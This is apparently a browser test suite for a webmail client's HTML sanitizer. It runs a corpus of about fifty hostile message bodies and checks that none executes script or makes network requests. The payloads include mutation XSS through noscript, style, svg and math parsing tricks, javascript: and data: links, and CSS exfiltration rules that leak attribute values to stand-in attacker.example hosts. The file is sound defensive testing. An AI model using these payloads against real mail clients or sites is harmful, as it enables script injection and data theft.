// The message cleaner against hostile bodies: mutation XSS (namespace confusion through
// noscript, style, svg and math, template, comments, nested quoting), navigation and fetch
// attempts (base, meta refresh, srcset, links, forms, portal, object, embed, iframe srcdoc,
// attributionsrc) and CSS exfiltration (url(), @import, image-set, escapes, custom
// properties). Every body is cleaned by the page and shown in its sandboxed frame.
//
// What must not happen, observed from outside the page:
//  - no script runs: trap code would post to the page, log to the console and open a dialog;
//    a control frame that is allowed to run the same trap proves the traps are heard;
//  - no request and no name lookup leaves the page: Chromium's own network log (the
//    sandboxed frame runs in a process of its own, out of reach of request events) is read
//    after the browser closed. Every name except 127.0.0.1 resolves to 127.0.0.2 by a
//    resolver rule, so nothing reaches a real name server; a control page fetches one name
//    mapped to 127.0.0.3 to prove requests and lookups are seen in the log.
// The trap run is repeated with sandboxed frames kept in the page's process.
import { after, before, describe, test } from "node:test";
import assert from "node:assert/strict";
import fs from "node:fs";
import os from "node:os";
import path from "node:path";
import { fileURLToPath } from "node:url";
import { launchBrowser, startPageServer, until } from "./support/harness.mjs";
import { openMailPage, unlockedConfig } from "./support/mail-page.mjs";

const here = path.dirname(fileURLToPath(import.meta.url));
const fakeDisplay = { path: path.join(here, "support", "fake-display.js") };
const PNG = "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==";

// Trap code: each way a running script could tell us.
const trap = (id) => `parent.postMessage('XSS:${id}','*');console.log('XSS:${id}');alert('XSS:${id}')`;
const attr = (id) => trap(id).replace(/'/g, "&#39;");
const host = (id) => `${id}.attacker.example`;
const SVG_B64 = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="${trap("svgdata")}"/>`).toString("base64");

// [id, body]: ids name the payload in failures, and its attacker host.
const CORPUS = [
  ["script", `<script>${trap("script")}</script><p>text</p>`],
  ["onerror", `<img src=x onerror="${attr("onerror")}">`],
  ["remote-onerror", `<img src="https://${host("remote-onerror")}/i.png" onerror="${attr("remote-onerror")}">`],
  ["svg-onload", `<svg onload="${attr("svg-onload")}"><image href="https://${host("svg-onload")}/s.png"/></svg>`],
  ["svg-style", `<svg><style><img src=x onerror="${attr("svg-style")}"></style></svg>`],
  ["svg-p-style", `<svg></p><style><a id="</style><img src=1 onerror=${attr("svg-p-style")}>">`],
  ["math-mglyph", `<math><mtext><table><mglyph><style><img src=x onerror="${attr("math-mglyph")}">`],
  ["math-form", `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${attr("math-form")}">`],
  ["math-href", `<math href="javascript:${attr("math-href")}">x</math><math><maction actiontype="statusline" xlink:href="javascript:${attr("math-href2")}">y</maction></math>`],
  ["noscript-title", `<noscript><p title="</noscript><img src=x onerror=${attr("noscript-title")}>"></noscript>`],
  ["noscript-style", `<noscript><style></noscript><img src=x onerror="${attr("noscript-style")}"></style></noscript>`],
  ["template", `<template><img src=x onerror="${attr("template")}"></template><template shadowrootmode="open"><img src=x onerror="${attr("template-sr")}"></template>`],
  ["comment", `<!--<img src=x onerror="${attr("comment")}">--><!-- --!><img src=x onerror="${attr("comment2")}"> -->`],
  ["style-comment", `<style><!--</style><img src=x onerror="${attr("style-comment")}">--></style>`],
  ["cdata", `<svg><![CDATA[><img src=x onerror="${attr("cdata")}">]]></svg>`],
  ["nested-quote", `<img alt="&quot;><img src=x onerror=${attr("nested-quote")}>" src="cid:nowhere">`],
  ["title-attr", `<p title="</p><script>${trap("title-attr")}</script>">x</p>`],
  ["raw-text", `<xmp><img src=x onerror="${attr("xmp")}"></xmp><noembed><img src=x onerror="${attr("noembed")}"></noembed>` +
    `<noframes><img src=x onerror="${attr("noframes")}"></noframes><title><img src=x onerror="${attr("title")}"></title>` +
    `<plaintext><img src=x onerror="${attr("plaintext")}">`],
  ["custom-element", `<lv-widget onclick="${attr("custom")}"><img src=x onerror="${attr("custom-img")}">Vlastní</lv-widget>`],
  ["details", `<details open ontoggle="${attr("details")}"><summary>x</summary></details><marquee onstart="${attr("marquee")}">m</marquee>`],
  ["base", `<base href="https://${host("base")}/"><img src="relative.png" alt="rel"><a href="rel">odkaz</a>`],
  ["meta-refresh", `<meta http-equiv="refresh" content="0;url=https://${host("meta-refresh")}/r"><meta http-equiv="refresh" content="0;url=javascript:${attr("meta-js")}">`],
  ["srcset", `<img srcset="https://${host("srcset")}/1x.png 1x, https://${host("srcset")}/2x.png 2x" alt="s">`],
  ["picture", `<picture><source srcset="https://${host("picture")}/p.webp"><img src="cid:pic" alt="p"></picture>`],
  ["link-js", `<a href="javascript:${attr("link-js")}">klik</a><a href="JaVaScRiPt&colon;${attr("link-js2")}">klik</a>`],
  ["link-data", `<a href="data:text/html,<script>${trap("link-data")}</script>">x</a>`],
  ["ping", `<a ping="https://${host("ping")}/p" href="https://${host("ping")}/" target="_blank" download>odkaz</a>`],
  ["form", `<form action="https://${host("form")}/f"><input name=x value=y><button formaction="https://${host("form")}/b">Odeslat</button>` +
    `<input type="image" src="https://${host("form")}/in.png"></form><isindex action="javascript:${attr("isindex")}" type=image>`],
  ["object-embed", `<object data="https://${host("object")}/o.swf"></object><embed src="https://${host("embed")}/e.swf">` +
    `<object type="text/html" data="data:text/html;base64,${Buffer.from(`<script>${trap("object-data")}</script>`).toString("base64")}"></object>`],
  ["iframe", `<iframe srcdoc="<script>${attr("iframe-srcdoc")}</script>"></iframe><iframe src="https://${host("iframe")}/if"></iframe><frameset><frame src="https://${host("frame")}/"></frameset>`],
  ["portal", `<portal src="https://${host("portal")}/portal"></portal><fencedframe src="https://${host("fencedframe")}/ff"></fencedframe>`],
  ["attributionsrc", `<img src="cid:none" attributionsrc="https://${host("attributionsrc")}/a"><a attributionsrc="https://${host("attributionsrc")}/b">x</a>`],
  ["background", `<table background="https://${host("background")}/tb.png"><tr><td background="https://${host("background")}/td.png">x</td></tr></table>`],
  ["body", `<body background="https://${host("body")}/b.png" onload="${attr("body")}"><p>tělo</p></body>`],
  ["media", `<video poster="https://${host("media")}/poster.png"><source src="https://${host("media")}/v.mp4"></video><audio src="https://${host("media")}/a.mp3"></audio>`],
  ["link", `<link rel="stylesheet" href="https://${host("link")}/l.css"><link rel="dns-prefetch" href="//${host("dns-prefetch")}"><link rel="preconnect" href="https://${host("preconnect")}"><link rel="prefetch" href="https://${host("prefetch")}/p">`],
  ["area", `<map name="m"><area shape="rect" coords="0,0,10,10" href="https://${host("area")}/"></map><img usemap="#m" src="cid:x" alt="mapa">`],
  ["svg-use", `<svg><use href="https://${host("svg-use")}/u.svg#x"/><a xlink:href="javascript:${attr("svg-a")}"><text>x</text></a></svg>`],
  ["svg-data", `<img src="data:image/svg+xml;base64,${SVG_B64}" alt="svg"><img src="data:image/png;base64,${SVG_B64}" alt="svg jako png">`],
  ["lazy-js", `<img src="cid:nothing" data-src="javascript:${attr("lazy-js")}" alt="líný">`],
  ["css-url", `<div style="background:url(https://${host("css-url")}/bg.png)">a</div><div style="background-image:url('//${host("css-url2")}/x')">b</div>`],
  ["css-image-set", `<div style="background-image:image-set('https://${host("image-set")}/is.png' 1x)">a</div>` +
    `<div style="background-image:-webkit-image-set(url(https://${host("image-set2")}/x.png) 1x)">b</div>`],
  ["css-cross-fade", `<div style="background-image:cross-fade(url(https://${host("cross-fade")}/a.png),url(https://${host("cross-fade")}/b.png),50%)">a</div>`],
  ["css-escape", `<div style="background:u\\72 l(https://${host("css-escape")}/e.png)">a</div><div style="background:\\75\\72\\6c(https://${host("css-escape2")}/e.png)">b</div>`],
  ["css-var", `<div style="--x:url(https://${host("css-var")}/v.png);background:var(--x)">a</div><div style="--y:\\75 rl(https://${host("css-var2")}/v.png);background:var(--y)">b</div>`],
  ["css-legacy", `<div style="behavior:url(https://${host("css-legacy")}/x.htc);-moz-binding:url(https://${host("css-legacy")}/b.xml)">a</div>`],
  ["style-import", `<style>@import url(https://${host("import")}/imp.css);@import 'https://${host("import2")}/imp2.css';p{color:red}</style><p>x</p>`],
  ["style-exfil", `<style>input[value^="a"]{background:url(https://${host("exfil")}/leak?a)}p[title^="t"]{background-image:url(//${host("exfil2")}/t)}</style><p title="tajné">x</p>`],
  ["style-font", `<style>@font-face{font-family:x;src:url(https://${host("font")}/f.woff)}p{font-family:x}</style><p>písmo</p>`],
  ["style-properties", `<style>p{cursor:url(https://${host("props")}/c.cur),auto;list-style-image:url(https://${host("props")}/l.png);` +
    `border-image:url(https://${host("props")}/b.png) 30;mask:url(https://${host("props")}/m.svg);filter:url(https://${host("props")}/f.svg#x);` +
    `content:url(https://${host("props")}/ct.png);shape-outside:url(https://${host("props")}/s.png)}</style><p>x</p>`],
  ["style-nested", `<style>@media all{p{background:url(https://${host("nested")}/media.png)}}@supports (display:grid){p{background:url(https://${host("nested2")}/sup.png)}}` +
    `@layer a{p{background:url(https://${host("nested3")}/l.png)}}p{&:hover{background:url(https://${host("nested4")}/n.png)}}</style><p>x</p>`],
  ["style-escape", `<style>p{background:\\75 rl(https://${host("style-escape")}/e.png)}p::after{content:"</style><img src=x onerror=${attr("style-break")}>"}</style><p>x</p>`],
  ["style-property-rule", `<style>@property --z{syntax:"<url>";inherits:false;initial-value:url(https://${host("property")}/p.png)}p{background:var(--z)}</style><p>x</p>`],
  ["remote-store", `<img src="https://${host("remote-store")}/remote.png" alt="vzdálený"><img data-src="//${host("remote-lazy")}/lazy.png" alt="líný">`],
];
const EMBEDDED = [{ id: "pic", name: "obrazek.png", type: "image/png", bytes: 68, available: true, inline: true, cid: "pic" }];
const MESSAGE = { id: "m1", account_id: "a1", body_revision: "b1", revision: "r1", sender: "x@shop.example", sender_verified: false, attachments: EMBEDDED };

let server;
before(async () => { server = await startPageServer(); });
after(async () => { await server?.close(); });

// Opens the mail page with traps, shows every body of the corpus in a frame of its own and
// waits until every frame has loaded. Returns the page's trap records.
async function showCorpus(browser) {
  const config = unlockedConfig({ display: { files: { "a1/m1/pic": { data: PNG } } } });
  const env = await openMailPage(browser, server, { config, init: fakeDisplay });
  const { page } = env;
  const heard = { console: [], dialogs: [] };
  page.on("console", (message) => { if (message.text().includes("XSS:")) heard.console.push(message.text()); });
  page.on("dialog", (dialog) => { heard.dialogs.push(dialog.message()); dialog.dismiss().catch(() => {}); });
  await page.evaluate(() => {
    window.__xss = [];
    window.addEventListener("message", (event) => { if (String(event.data).startsWith("XSS:")) window.__xss.push(String(event.data)); });
  });
  await until(page, () => !!window.__lvDisplayHooks && !!window.lvLocal, null, { message: "display hooks" });
  await page.evaluate(() => window.lvLocal.init.then(() => true));

  // The control frame runs the same trap, so each trap is shown to be heard. A frame's
  // document inherits the page's policy, which runs only the origin's own scripts.
  server.set("/ps/posta-offline/trap-control.js", trap("control"));
  await page.evaluate(() => {
    const frame = document.createElement("iframe");
    frame.setAttribute("sandbox", "allow-scripts allow-modals");
    frame.srcdoc = `<script src="${location.origin}/ps/posta-offline/trap-control.js"></script>`;
    document.body.append(frame);
  });
  await until(page, () => window.__xss.includes("XSS:control"), null, { message: "control post" });
  const deadline = Date.now() + 10000;
  while ((!heard.console.some((t) => t.includes("XSS:control")) || !heard.dialogs.length) && Date.now() < deadline) {
    await new Promise((resolve) => setTimeout(resolve, 20));
  }

  const cleaned = await page.evaluate(async ({ corpus, message }) => {
    const out = {};
    const loads = [];
    for (const [id, html] of corpus) {
      const box = document.createElement("div");
      box.dataset.payload = id;
      document.body.append(box);
      await window.__lvDisplayHooks.renderBody(box, { ...message, id: "m1", body: { html, text: "" } });
      const frame = box.querySelector("iframe");
      out[id] = frame ? frame.srcdoc : null;
      if (frame) loads.push(new Promise((resolve) => { frame.addEventListener("load", resolve, { once: true }); }));
    }
    await Promise.all(loads);
    return out;
  }, { corpus: CORPUS, message: MESSAGE });
  // A last body after all others: its frame loads after theirs had their turn.
  await page.evaluate(async () => {
    const box = document.createElement("div");
    document.body.append(box);
    await window.__lvDisplayHooks.renderBody(box, { id: "m2", account_id: "a1", body_revision: "b1", attachments: [], body: { html: "<p>konec</p>", text: "" } });
    await new Promise((resolve) => box.querySelector("iframe").addEventListener("load", resolve, { once: true }));
  });
  const posted = await page.evaluate(() => window.__xss.slice());
  const storeImages = await page.evaluate(() => window.__fakeDisplay.imageCalls.map((c) => c.source));
  const errors = env.errors.slice();
  await env.close();
  return { heard, posted, cleaned, storeImages, errors };
}

function assertNoScript(result, label) {
  const others = (list) => list.filter((text) => !text.includes("XSS:control"));
  assert.ok(result.posted.includes("XSS:control"), `${label}: the control frame's post was heard`);
  assert.ok(result.heard.console.some((t) => t.includes("XSS:control")), `${label}: the control frame's console was heard`);
  assert.ok(result.heard.dialogs.some((t) => t.includes("XSS:control")), `${label}: the control frame's dialog was heard`);
  assert.deepEqual(others(result.posted), [], `${label}: no payload posted`);
  assert.deepEqual(others(result.heard.console), [], `${label}: no payload logged`);
  assert.deepEqual(others(result.heard.dialogs), [], `${label}: no payload opened a dialog`);
  assert.deepEqual(result.errors, [], `${label}: no page errors`);
}

// Reads Chromium's network log, also when the browser left it without its closing brackets.
function readNetLog(file) {
  const text = fs.readFileSync(file, "utf8");
  let log;
  try {
    log = JSON.parse(text);
  } catch {
    log = JSON.parse(text.replace(/,\s*$/, "") + "]}");
  }
  const names = Object.fromEntries(Object.entries(log.constants.logEventTypes).map(([name, id]) => [id, name]));
  return log.events.map((event) => ({ type: names[event.type] || String(event.type), params: event.params || {} }));
}

// What the log says pages asked for: URLs of requests a document started (the browser's own
// background requests carry no initiating origin) and the hosts pages had resolved.
function pageTraffic(events) {
  const urls = [];
  const hosts = [];
  for (const { type, params } of events) {
    if (type.startsWith("URL_REQUEST") && typeof params.url === "string" && params.initiator !== "not an origin") urls.push(params.url);
    if (type.startsWith("HOST_RESOLVER") && typeof params.host === "string") {
      const key = String(params.network_anonymization_key || "");
      if (key.includes("127.0.0.1") || key.includes("internally")) hosts.push(params.host);
    }
  }
  return { urls, hosts };
}

const onPage = (url) => {
  try {
    const parsed = new URL(url);
    return ["data:", "blob:", "about:"].includes(parsed.protocol) || parsed.hostname === "127.0.0.1";
  } catch {
    return false;
  }
};

describe("hostile bodies", () => {
  let netlog;
  let first;
  before(async () => {
    const dir = process.env.LV_NETLOG_DIR || fs.mkdtempSync(path.join(os.tmpdir(), "lorivan-netlog-"));
    netlog = path.join(dir, "net.json");
    const browser = await launchBrowser([
      `--log-net-log=${netlog}`, "--net-log-capture-mode=Everything",
      "--host-resolver-rules=MAP control.attacker.example 127.0.0.3, MAP * 127.0.0.2, EXCLUDE 127.0.0.1",
      // The browser asks the autofill service about every page it shows; that is not the page.
      "--disable-features=AutofillServerCommunication",
    ]);
    try {
      first = await showCorpus(browser);
      // The control page: one fetch and one image to a mapped name, from a document of the
      // page's origin, so the log is shown to record page requests and their lookups.
      const context = await browser.newContext({ ignoreHTTPSErrors: true });
      const control = await context.newPage();
      // Its sandboxed frame (a document without a policy) shows that requests of a sandboxed
      // frame's own process reach the log too.
      server.set("/control-frame.html", '<!doctype html><img src="https://control.attacker.example/frame.png">', "text/html");
      server.set("/control.html", '<!doctype html><p>control</p><iframe sandbox src="/control-frame.html"></iframe>', "text/html");
      // The page's load event comes after its frame's, so the frame's image was asked for.
      await control.goto(server.origin + "/control.html");
      await control.evaluate(() => fetch("https://control.attacker.example/fetch").catch(() => null));
      await context.close();
    } finally {
      await browser.close();
    }
  });

  test("the cleaned documents keep no script, handler, address or fetching style", async () => {
    const browser = await launchBrowser();
    try {
      const page = await (await browser.newContext()).newPage();
      const findings = await page.evaluate((cleaned) => {
        const bad = [];
        const active = /^(script|iframe|frame|frameset|object|embed|svg|math|form|input|button|textarea|link|meta|base|template|noscript|portal|fencedframe|video|audio|source|area|map|xmp|noembed|noframes|title|plaintext|isindex|marquee|image|use)$/;
        const addressAttrs = /^(href|srcset|src|action|formaction|background|poster|ping|xlink:href|srcdoc|target|download|attributionsrc|data|usemap|code|codebase|data-src|data-original|data-lazy-src)$/;
        for (const [id, srcdoc] of Object.entries(cleaned)) {
          if (srcdoc === null) { bad.push(`${id}: no frame`); continue; }
          const doc = new DOMParser().parseFromString(srcdoc, "text/html");
          const head = [...doc.head.children].map((el) => el.localName + (el.getAttribute("http-equiv") || ""));
          if (head.join() !== "meta,metaContent-Security-Policy,style") bad.push(`${id}: head ${head}`);
          const walker = doc.createTreeWalker(doc.body, NodeFilter.SHOW_ELEMENT | NodeFilter.SHOW_COMMENT);
          for (let node = walker.currentNode; node; node = walker.nextNode()) {
            if (node.nodeType === Node.COMMENT_NODE) { bad.push(`${id}: comment`); continue; }
            const name = node.localName;
            if (active.test(name) || name.includes("-") || node.namespaceURI !== "http://www.w3.org/1999/xhtml") bad.push(`${id}: <${name}>`);
            for (const { name: attr, value } of node.attributes) {
              if (attr.startsWith("on")) bad.push(`${id}: ${name}[${attr}]`);
              if (addressAttrs.test(attr) && !(name === "img" && attr === "src" && /^data:image\/(png|jpeg|gif|webp|bmp);base64,[A-Za-z0-9+/=]+$/.test(value))) bad.push(`${id}: ${name}[${attr}=${value.slice(0, 40)}]`);
              if (/attacker|javascript:|url\(|@import|image-set|\\/i.test(value)) bad.push(`${id}: ${name}[${attr}=${value.slice(0, 60)}]`);
            }
            if (name === "style" && /attacker|url\(|@import|image-set|<|\\/i.test(node.textContent)) bad.push(`${id}: style ${node.textContent.slice(0, 80)}`);
          }
        }
        return bad;
      }, first.cleaned);
      assert.deepEqual(findings, []);
      // Text survives as text: the unwrapped and the alternative texts.
      const text = (id) => first.cleaned[id].replace(/<[^>]*>/g, "");
      assert.ok(text("custom-element").includes("Vlastní"));
      assert.ok(first.cleaned["nested-quote"].includes("<body>\"&gt;&lt;img src=x onerror="), "alternative text stays text");
      assert.ok(first.cleaned.picture.includes("data:image/png;base64,"), "an embedded image inside picture is kept");
      assert.ok(text("body").includes("tělo"));
    } finally {
      await browser.close();
    }
  });

  test("no payload runs a script (sandboxed frames in a process of their own)", () => {
    assertNoScript(first, "isolated");
  });

  test("no request and no name lookup leaves the page; remote images go to the store only", () => {
    const { urls, hosts } = pageTraffic(readNetLog(netlog));
    assert.ok(urls.includes("https://control.attacker.example/fetch"), "the log records a page's request");
    assert.ok(urls.includes("https://control.attacker.example/frame.png"), "the log records a sandboxed frame's request");
    assert.ok(hosts.some((h) => h.includes("127.0.0.3")), "the log records a page's name lookup");
    const leaks = urls.filter((url) => !onPage(url) && !url.startsWith("https://control.attacker.example/"));
    assert.deepEqual(leaks, []);
    const lookups = hosts.filter((h) => !h.includes("127.0.0.1") && !h.includes("127.0.0.3"));
    assert.deepEqual(lookups, []);
    assert.ok(first.storeImages.includes("https://remote-store.attacker.example/remote.png"));
    assert.ok(first.storeImages.includes("https://remote-lazy.attacker.example/lazy.png"));
  });

  test("no payload runs a script with sandboxed frames in the page's process", async () => {
    const browser = await launchBrowser(["--disable-features=IsolateSandboxedIframes",
      "--host-resolver-rules=MAP * 127.0.0.2, EXCLUDE 127.0.0.1"]);
    try {
      assertNoScript(await showCorpus(browser), "in process");
    } finally {
      await browser.close();
    }
  });
});
